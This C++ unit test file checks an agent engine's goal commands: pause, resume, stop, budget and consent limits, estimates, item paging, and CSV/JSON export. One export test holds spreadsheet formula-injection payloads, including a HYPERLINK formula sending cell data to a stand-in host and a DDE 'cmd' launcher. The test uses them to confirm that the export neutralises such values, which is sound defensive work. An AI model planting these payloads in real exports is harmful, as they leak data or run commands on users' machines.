#include "engine/src/goals/goal_commands.hpp"

#include <gtest/gtest.h>

#include <fstream>

#include "base/fs/files.hpp"
#include "engine/src/goals/goal_timers.hpp"
#include "engine/testing/goals_fixture.hpp"

namespace pellakin::goals {
namespace {

class GoalCommands : public GoalsTest {
 protected:
  Json by_id(const std::string& cmd, Json extra = Json::object()) {
    extra["goalId"] = goal;
    return engine.ok(cmd, json::write(extra));
  }
  std::string error_by_id(const std::string& cmd, Json extra = Json::object()) {
    extra["goalId"] = goal;
    return engine.error(cmd, json::write(extra));
  }
  int64_t goal = 0;
};

TEST_F(GoalCommands, PauseResumeAndTheirRefusals) {
  goal = start()["id"].get<int64_t>();
  EXPECT_EQ(error_by_id("goal_resume"), "Goal is not paused");
  Json paused = by_id("goal_pause");
  EXPECT_EQ(paused["status"], "paused");
  EXPECT_EQ(paused["reason"], "user");
  EXPECT_EQ(text("SELECT content FROM messages WHERE role = 'system' ORDER BY id DESC LIMIT 1"), "Goal paused: Paused by you");
  EXPECT_EQ(count("SELECT COUNT(*) FROM tasks WHERE status = 'queued'"), 0);  // its queued turn cancelled
  EXPECT_EQ(error_by_id("goal_pause"), "Goal is not running");

  engine.exec("UPDATE goals SET turns = 30, cost_usd = 99");
  EXPECT_EQ(error_by_id("goal_resume"), "The goal is over its turns budget; raise it with Edit first");
  engine.exec("UPDATE goals SET turns = 2, impossible = 2");
  EXPECT_EQ(error_by_id("goal_resume"), "The goal is over its cost budget; raise it with Edit first");
  engine.exec("UPDATE goals SET cost_usd = 1");
  queue();  // the chat is busy: the resumed goal waits for it
  Json resumed = by_id("goal_resume");
  EXPECT_EQ(resumed["status"], "waiting");
  EXPECT_EQ(resumed["reason"], nullptr);
  EXPECT_EQ(resumed["used"]["turns"], 2);
  EXPECT_EQ(count("SELECT impossible FROM goals"), 0);
  EXPECT_EQ(text("SELECT text FROM goal_events ORDER BY id DESC LIMIT 1"), "Resumed");

  Json stopped = by_id("goal_stop");
  EXPECT_EQ(stopped["status"], "stopped");
  EXPECT_FALSE(stopped["endedAt"].is_null());
  for (const char* cmd : {"goal_stop", "goal_pause", "goal_resume", "goal_edit"}) EXPECT_EQ(error_by_id(cmd), "Goal has ended");
  goal = 999;
  EXPECT_EQ(error_by_id("goal_stop"), "Goal not found");
}

TEST_F(GoalCommands, EditRaisesTheLimitOnlyWithConsentAndWritesItsLine) {
  goal = start({{"budgets", {{"maxCostUsd", 5}}}, {"consentUsd", 5}})["id"].get<int64_t>();
  EXPECT_EQ(error_by_id("goal_edit", {{"budgets", {{"maxCostUsd", 10}}}}), "Confirm the spend limit first");
  EXPECT_EQ(error_by_id("goal_edit", {{"budgets", {{"maxCostUsd", 10}}}, {"consentUsd", 9.99}}), "Confirm the spend limit first");
  EXPECT_EQ(error_by_id("goal_edit", {{"budgets", {{"maxCostUsd", 0}}}}), "A goal needs a spend limit");
  EXPECT_EQ(error_by_id("goal_edit", {{"options", {{"workers", 2}}}}), "Parallel batch workers are not available yet; use 1");
  Json raised = by_id("goal_edit", {{"budgets", {{"maxCostUsd", 10}, {"maxTurns", 40}}}, {"consentUsd", 10}});
  EXPECT_EQ(raised["budgets"]["maxCostUsd"], 10.0);
  EXPECT_EQ(raised["budgets"]["maxTurns"], 40);
  by_id("goal_edit", {{"budgets", {{"maxCostUsd", 4}}}});
  EXPECT_EQ(engine.value<double>("SELECT consent_usd FROM goals"), 10.0);  // never goes down
  Json renamed = by_id("goal_edit", {{"condition", "new aim\nmore"}});
  EXPECT_EQ(renamed["condition"], "new aim\nmore");
  auto lines = engine.ok("goal_events", json::write(Json{{"goalId", goal}}));
  std::vector<std::string> edits;
  for (const auto& e : lines) {
    if (e["kind"] == "edit") edits.push_back(e["text"]);
  }
  EXPECT_EQ(edits, (std::vector<std::string>{"Edited: $10.00 limit, 40 turns, 240 min", "Edited: $4.00 limit, 40 turns, 240 min",
                                             "Edited: $4.00 limit, 40 turns, 240 min; condition: new aim"}));
}

TEST_F(GoalCommands, EstimateFillsDefaults) {
  auto estimate = [&](Json extra) {
    extra["agentId"] = id;
    return json::write(engine.ok("goal_estimate", json::write(extra)));
  };
  EXPECT_EQ(estimate({{"mode", "single"}}), R"({"maxCostUsd":5.0,"maxTurns":30,"maxWallMinutes":240,"maxTokens":5000000})");
  EXPECT_EQ(estimate({{"mode", "batch"}, {"items", 25}}), R"({"maxCostUsd":5.0,"maxTurns":9,"maxWallMinutes":240,"maxTokens":5000000})");
  EXPECT_EQ(estimate({{"mode", "batch"}, {"items", 5}}), R"({"maxCostUsd":5.0,"maxTurns":6,"maxWallMinutes":240,"maxTokens":5000000})");
  // A batch without items gets what a start would give it.
  EXPECT_EQ(estimate({{"mode", "batch"}, {"items", -3}}), R"({"maxCostUsd":5.0,"maxTurns":30,"maxWallMinutes":240,"maxTokens":5000000})");
  EXPECT_EQ(estimate({{"mode", "Batch"}, {"items", 25}, {"budgets", {{"maxTurns", 1000}, {"maxCostUsd", 0}}}}),
            R"({"maxCostUsd":0.0,"maxTurns":1000,"maxWallMinutes":240,"maxTokens":5000000})");
  EXPECT_EQ(engine.error("goal_estimate", R"({"agentId":"nobody","mode":"single"})"), "agent not found");
}

TEST_F(GoalCommands, GetAndListPickTheLiveGoalThenTheNewest) {
  EXPECT_EQ(*engine.call("goal_get", json::write(Json{{"agentId", id}})), "null");
  goal = start()["id"].get<int64_t>();
  by_id("goal_stop");
  const int64_t second = start()["id"].get<int64_t>();
  goal = second;
  by_id("goal_stop");
  EXPECT_EQ(engine.ok("goal_get", json::write(Json{{"agentId", id}}))["id"], second);
  const int64_t live = start()["id"].get<int64_t>();
  goal = live;
  by_id("goal_pause");
  EXPECT_EQ(engine.ok("goal_get", json::write(Json{{"agentId", id}}))["id"], live);
  Json list = engine.ok("goal_list", json::write(Json{{"agentId", id}, {"limit", 0}}));
  ASSERT_EQ(list.size(), 1u);
  EXPECT_EQ(list[0]["id"], live);
  EXPECT_EQ(engine.ok("goal_list", json::write(Json{{"agentId", id}})).size(), 3u);
  EXPECT_EQ(engine.error("goal_list", R"({"agentId":"nobody"})"), "agent not found");
}

TEST_F(GoalCommands, ItemPagesAndAdditionsByTheOwner) {
  goal = start({{"mode", "batch"}, {"check", {{"kind", "none"}}}, {"items", {"a", "b", "c", "d", "e"}}})["id"].get<int64_t>();
  auto ids = [](const Json& page) {
    std::vector<int64_t> out;
    for (const auto& i : page) out.push_back(i["id"]);
    return out;
  };
  EXPECT_EQ(ids(by_id("goal_items", {{"limit", 2}})), (std::vector<int64_t>{4, 5}));
  EXPECT_EQ(ids(by_id("goal_items", {{"limit", 2}, {"before", 4}})), (std::vector<int64_t>{2, 3}));
  EXPECT_EQ(by_id("goal_items", {{"before", 1}}), Json::array());
  EXPECT_EQ(error_by_id("goal_items", {{"status", "Done"}}), "Unknown item status");
  EXPECT_EQ(json::write(by_id("goal_items_add", {{"items", {"x", "y", "a"}}})), R"({"added":2,"duplicates":1,"total":7})");
  EXPECT_EQ(text("SELECT text FROM goal_events WHERE kind = 'item'"), "You added 2 items (1 duplicates)");
  EXPECT_EQ(error_by_id("goal_items_add", {{"items", std::vector<std::string>(501, "z")}}), "At most 500 items per call");
  by_id("goal_stop");
  EXPECT_EQ(error_by_id("goal_items_add", {{"items", {"q"}}}), "Goal has ended");
}

TEST_F(GoalCommands, ExportWritesANewFileOnly) {
  goal = start({{"mode", "batch"}, {"check", {{"kind", "none"}}}, {"items", {"a", "b"}}})["id"].get<int64_t>();
  engine.exec(R"(UPDATE goal_items SET status = 'done', result_json = '{"n":1,"tags":["x","y"],"s":"plain"}' WHERE id = 1)");
  engine.exec(R"(UPDATE goal_items SET status = 'failed', error = 'bad, "very"', result_json = '[1]' WHERE id = 2)");
  const auto csv = engine.dir() / "out.csv";
  Json done = by_id("goal_export", {{"format", "csv"}, {"path", "  " + csv.string() + " "}});
  EXPECT_EQ(done["rows"], 2);
  EXPECT_EQ(done["path"], csv.string());
  EXPECT_EQ(*fs::read_file(csv),
            "id,key,status,attempts,error,n,s,tags\n1,a,done,0,,1,plain,\"[\"\"x\"\",\"\"y\"\"]\"\n2,b,failed,0,\"bad, \"\"very\"\"\",,,\n");
  EXPECT_EQ(error_by_id("goal_export", {{"format", "csv"}, {"path", csv.string()}}), "File exists");
  EXPECT_EQ(error_by_id("goal_export", {{"format", "CSV"}, {"path", csv.string()}}), "Export format must be csv or json");
  EXPECT_EQ(error_by_id("goal_export", {{"format", "json"}, {"path", "   "}}), "path must not be blank");
  const auto js = engine.dir() / "out.json";
  by_id("goal_export", {{"format", "json"}, {"path", js.string()}});
  auto parsed = json::parse(*fs::read_file(js));
  ASSERT_TRUE(parsed);
  EXPECT_EQ((*parsed)[0]["result"]["tags"], Json({"x", "y"}));
  EXPECT_TRUE(fs::read_file(js)->starts_with("[\n  {\n    \"id\": 1,"));
}

// What a run reported (an error, a result, a result's key) never reaches a spreadsheet as a
// formula; numbers, signed ones too, stay numbers.
TEST_F(GoalCommands, ExportKeepsWhatReadsAsAFormulaAsText) {
  goal = start({{"mode", "batch"}, {"check", {{"kind", "none"}}}, {"items", {"a", "b"}}})["id"].get<int64_t>();
  Json result = {{"f", "=HYPERLINK(\"http://x.example/\"&A1)"}, {"at", "@SUM(A1)"}, {"neg", "-5"}, {"plus", "+1.5e3"},
                 {"dash", "- a list"}, {"n", -2}, {"tab", "\tx"}, {"=k", 1}};
  engine.exec_args("UPDATE goal_items SET status = 'done', result_json = ?1 WHERE id = 1", json::write(result));
  engine.exec(R"(UPDATE goal_items SET status = 'failed', error = '=cmd|'' /c calc''!A1' WHERE id = 2)");
  const auto csv = engine.dir() / "formulas.csv";
  by_id("goal_export", {{"format", "csv"}, {"path", csv.string()}});
  EXPECT_EQ(*fs::read_file(csv),
            "id,key,status,attempts,error,'=k,at,dash,f,n,neg,plus,tab\n"
            "1,a,done,0,,1,'@SUM(A1),'- a list,\"'=HYPERLINK(\"\"http://x.example/\"\"&A1)\",-2,-5,+1.5e3,'\tx\n"
            "2,b,failed,0,'=cmd|' /c calc'!A1,,,,,,,,\n");
}

TEST_F(GoalCommands, ExportOfNoItemsAndManyResultKeys) {
  goal = start({{"mode", "batch"}, {"check", {{"kind", "none"}}}})["id"].get<int64_t>();
  const auto empty = engine.dir() / "empty.json";
  EXPECT_EQ(by_id("goal_export", {{"format", "json"}, {"path", empty.string()}})["rows"], 0);
  EXPECT_EQ(*fs::read_file(empty), "[]");
  Json wide = Json::object();
  for (int i = 0; i < 70; ++i) wide[fmt::format("k{:02}", i)] = i;
  by_id("goal_items_add", {{"items", {"one"}}});
  engine.exec("UPDATE goal_items SET result_json = '" + json::write(wide) + "'");
  const auto csv = engine.dir() / "wide.csv";
  by_id("goal_export", {{"format", "csv"}, {"path", csv.string()}});
  const std::string header = fs::read_file(csv)->substr(0, fs::read_file(csv)->find('\n'));
  EXPECT_TRUE(header.ends_with(",k62,k63")) << header;
}

TEST(GoalTimers, TheCapOrTheWallTimeLeft) {
  EXPECT_EQ(goal_timer_length(30, 10, 29 * 60000).ms, 60000);
  EXPECT_EQ(goal_timer_length(30, 10, 29 * 60000).label, "wall");
  EXPECT_EQ(goal_timer_length(30, 10, 5 * 60000).ms, 600000);
  EXPECT_EQ(goal_timer_length(30, 10, 5 * 60000).label, "iteration");
  EXPECT_EQ(goal_timer_length(30, 10, 31 * 60000).ms, 0);
}

}  // namespace
}  // namespace pellakin::goals
